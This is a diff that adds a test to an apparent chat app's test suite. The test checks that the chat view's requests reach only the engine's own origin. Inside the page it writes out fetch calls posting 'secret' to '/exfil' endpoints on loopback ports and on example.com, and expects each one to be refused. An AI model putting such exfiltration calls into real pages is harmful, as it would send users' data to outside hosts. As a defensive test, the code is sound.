@@ -2,6 +2,7 @@
 // replaces itself, a lost renderer, an engine restart, and the view's link and navigation rules.
 import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
+import { createServer } from 'node:http';
 import { join } from 'node:path';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { buildRuntimeFolder } from '../../../standins/engine/build-runtime.ts';
@@ -160,6 +161,40 @@ describe('the chat view against the engine\'s web child', () => {
   });
 });
 
+
+describe('the chat view\'s requests', () => {
+  it('reach the engine\'s own origin and no other address, another loopback port included', async () => {
+    const hits: string[] = [];
+    const counting = createServer((request, response) => {
+      hits.push(`${request.method} ${request.url}`);
+      response.setHeader('access-control-allow-origin', '*');
+      response.end('counted');
+    });
+    await new Promise<void>((resolve) => counting.listen(0, '127.0.0.1', resolve));
+    const port = (counting.address() as { port: number }).port;
+    try {
+      const child = await engine();
+      const chat = chatOn(hostOf(() => child.url), { logs: [], opened: [] });
+      await chat.show(BOUNDS);
+      const tries = await inView(
+        chat,
+        `Promise.all([
+          fetch('http://127.0.0.1:${port}/exfil?data=secret', { method: 'POST', body: 'secret', mode: 'no-cors' }).then(() => 'reached', () => 'refused'),
+          fetch('http://localhost:${port}/exfil').then(() => 'reached', () => 'refused'),
+          fetch('https://example.com/exfil').then(() => 'reached', () => 'refused'),
+          fetch('/__standin/report').then((r) => r.status, () => 'refused'),
+        ])`,
+      );
+      expect(tries).toEqual(['refused', 'refused', 'refused', 200]);
+      // The server itself is up: only the page's requests never came.
+      expect(await fetch(`http://127.0.0.1:${port}/direct`).then((r) => r.text())).toBe('counted');
+      expect(hits).toEqual(['GET /direct']);
+      chat.close({ detachFirst: true });
+    } finally {
+      await new Promise((resolve) => counting.close(resolve));
+    }
+  });
+});
 
 describe('the engine workspaces of the app\'s projects', () => {
   const created = async (chat: ZorChatView) =>
